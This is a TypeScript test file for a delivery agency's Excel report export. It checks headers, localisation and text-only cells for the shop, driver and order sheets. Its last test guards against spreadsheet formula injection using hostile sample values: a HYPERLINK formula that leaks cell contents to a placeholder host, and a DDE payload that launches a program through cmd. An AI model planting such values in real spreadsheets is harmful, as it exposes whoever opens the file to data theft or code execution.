import { currentS, S } from '@l10n/index';
import { unzipSync } from 'fflate';
import { beforeEach, describe, expect, it } from 'vitest';
import {
  driverExpressFromJson,
  expressByShopFromJson,
  shopExpressDetailFromJson,
} from '../models/express-report-models';
import { byDriverSheet, byShopSheet, detailSheet, workbookOf } from './generate-excel';

/**
 * The sheets of a workbook read straight from its XML parts, not through the writer: each cell's
 * reference, kind and text.
 */
function readBack(bytes: Uint8Array) {
  const files = unzipSync(bytes);
  const text = (name: string) => new TextDecoder().decode(files[name]);
  const decode = (xml: string) =>
    xml
      .replace(/&lt;/g, '<')
      .replace(/&gt;/g, '>')
      .replace(/&quot;/g, '"')
      .replace(/&amp;/g, '&');
  const shared = [...text('xl/sharedStrings.xml').matchAll(/<si>(.*?)<\/si>/gs)].map((m) =>
    decode([...m[1].matchAll(/<t[^>]*>(.*?)<\/t>/gs)].map((t) => t[1]).join('')),
  );
  const sheets = Object.keys(files).filter((f) => /^xl\/worksheets\/sheet\d+\.xml$/.test(f));
  const rows = [...text('xl/worksheets/sheet1.xml').matchAll(/<row r="(\d+)"[^>]*>(.*?)<\/row>/gs)].map(
    (row) => ({
      r: Number(row[1]),
      cells: [...row[2].matchAll(/<c r="([A-Z]+)\d+"([^>]*)>(?:<v>(.*?)<\/v>)?<\/c>/gs)].map((c) => ({
        column: c[1],
        kind: /t="(\w+)"/.exec(c[2])?.[1],
        text: /t="s"/.test(c[2]) ? shared[Number(c[3])] : c[3],
      })),
    }),
  );
  return { sheets, rows };
}

const SHOP = {
  shop_id: 41,
  shop_name: 'Lucky Fashion',
  shop_phone: '012888111',
  total_count: 4,
  total_amount_delivery: 12000.4,
  total_item_price_cod_usd: 12.5,
  total_item_price_cod_khr: 50000,
  total_item_price_c_cod_usd: 1,
  total_item_price_c_cod_khr: 2,
};
const DRIVER = {
  driver_id: 31,
  driver_name: 'Chan Dara',
  driver_phone: '012555111',
  total_count: 3,
  total_amount_delivery: 120000,
  total_item_price_cod_usd: 1234.5678,
  total_item_price_cod_khr: 1234567.6,
  total_item_price_c_cod_usd: 1,
  total_item_price_c_cod_khr: 3,
};
const ORDER = {
  id: 501,
  order_code: 'AG-501',
  sender_phone: '012888111',
  receiver_phone: '097123',
  driver_phone: '012555111',
  receive_payment: 'yes',
  item_price: 25000,
  item_currency: 'KHR',
  total_price_all: 5000,
  receiver_address: null,
};

describe('the agency report workbooks', () => {
  beforeEach(async () => {
    await S.load({ languageCode: 'en' });
  });

  it.each<[string, () => string[][], string[][]]>([
    [
      'by shop',
      () => byShopSheet([expressByShopFromJson(SHOP)]),
      [
        ['ហាង', 'ទូរស័ព្ទ', 'COD(KHR)', 'COD(USD)', 'ចំនួនបុង', 'ថ្លៃដឹកសរុប'],
        ['Lucky Fashion', '012888111', '2 បុង = 50000 KHR', '1 បុង = 12.50 USD', '4', '12000 KHR'],
      ],
    ],
    [
      'by driver',
      () => byDriverSheet([driverExpressFromJson(DRIVER), driverExpressFromJson({ driver_name: 'Total' })]),
      [
        ['អ្នកដឹក', 'ទូរស័ព្ទ', 'COD(KHR)', 'COD(USD)', 'ចំនួនបុង', 'ថ្លៃដឹក'],
        ['Chan Dara', '012555111', '3 បុង = 1,234,568 KHR', '1 បុង = 1,234.568 USD', '3', '120,000 KHR'],
        // A summary row the back end sent is exported like any other.
        ['Total', 'null', '0 បុង = 0 KHR', '0 បុង = 0 USD', '0', '0 KHR'],
      ],
    ],
    [
      'the orders of one shop',
      () => detailSheet([shopExpressDetailFromJson(ORDER)], currentS(), true),
      [
        [
          'No',
          'Order code',
          'Sender phone',
          'Receiver phone',
          'Driver',
          'COD',
          'Material Price',
          'Delivery Fee',
          'Address',
        ],
        ['1', 'AG-501', '012888111', '097123', '012555111', 'yes', '25000.0 KHR', '5,000 KHR', 'null'],
      ],
    ],
    [
      'the orders of one driver, a missing COD as sent',
      () =>
        detailSheet([shopExpressDetailFromJson({ ...ORDER, receive_payment: undefined })], currentS(), false),
      [
        ['No', 'Order code', 'Sender phone', 'Receiver phone', 'Driver', 'COD', 'Material Price', 'Address'],
        ['1', 'AG-501', '012888111', '097123', '012555111', 'null', '25000.0 KHR', 'null'],
      ],
    ],
  ])('%s: one sheet, headers in row 1, every cell a text', async (_case, sheet, expected) => {
    const { sheets, rows } = readBack(await workbookOf(sheet()));
    expect(sheets).toEqual(['xl/worksheets/sheet1.xml']);
    expect(rows.map((r) => r.r)).toEqual(expected.map((_, i) => i + 1));
    expect(rows.map((r) => r.cells.map((c) => c.text))).toEqual(expected);
    expect(new Set(rows.flatMap((r) => r.cells.map((c) => c.kind)))).toEqual(new Set(['s']));
    expect(rows[0].cells.map((c) => c.column)).toEqual(
      ['A', 'B', 'C', 'D', 'E', 'F', 'G', 'H', 'I'].slice(0, expected[0].length),
    );
  });

  it('a report without rows is the header row alone; detail headers follow the language', async () => {
    await S.load({ languageCode: 'km' });
    const { rows } = readBack(await workbookOf(detailSheet([], currentS(), true)));
    expect(rows).toHaveLength(1);
    expect(rows[0].cells.map((c) => c.text)).toEqual([
      'No',
      currentS().order_code,
      currentS().sender_phone,
      currentS().receiver_phone,
      currentS().driver,
      'COD',
      currentS().material_price,
      currentS().delivery_fee,
      currentS().address,
    ]);
    expect(rows[0].cells[1].text).toBe('លេខកូដកម្មង់');
    const summary = readBack(await workbookOf(byShopSheet([]))).rows;
    expect(summary.map((r) => r.cells[4].text)).toEqual(['ចំនួនបុង']);
  });

  it('cells a back end sent beginning =, +, - or @ read back as texts, not formulas', async () => {
    const { default: ExcelJS } = await import('exceljs');
    const hostile = {
      ...ORDER,
      order_code: '=HYPERLINK("https://x.example/?"&A1,"open")',
      sender_phone: '+855 12 888 111',
      receiver_phone: '-2+3',
      receiver_address: "@SUM(1+1)*cmd|' /C calc'!A0",
    };
    const sheet = detailSheet([shopExpressDetailFromJson(hostile)], currentS(), true);
    const book = new ExcelJS.Workbook();
    await book.xlsx.load((await workbookOf(sheet)).buffer as ArrayBuffer);
    const row = book.getWorksheet('Sheet1')!.getRow(2);
    const cells = [2, 3, 4, 9].map((c) => row.getCell(c));
    expect(cells.map((c) => c.value)).toEqual([
      hostile.order_code,
      hostile.sender_phone,
      hostile.receiver_phone,
      hostile.receiver_address,
    ]);
    expect(cells.map((c) => c.type)).toEqual(Array(4).fill(ExcelJS.ValueType.String));
    expect(cells.map((c) => c.formula)).toEqual(Array(4).fill(undefined));
  });
});
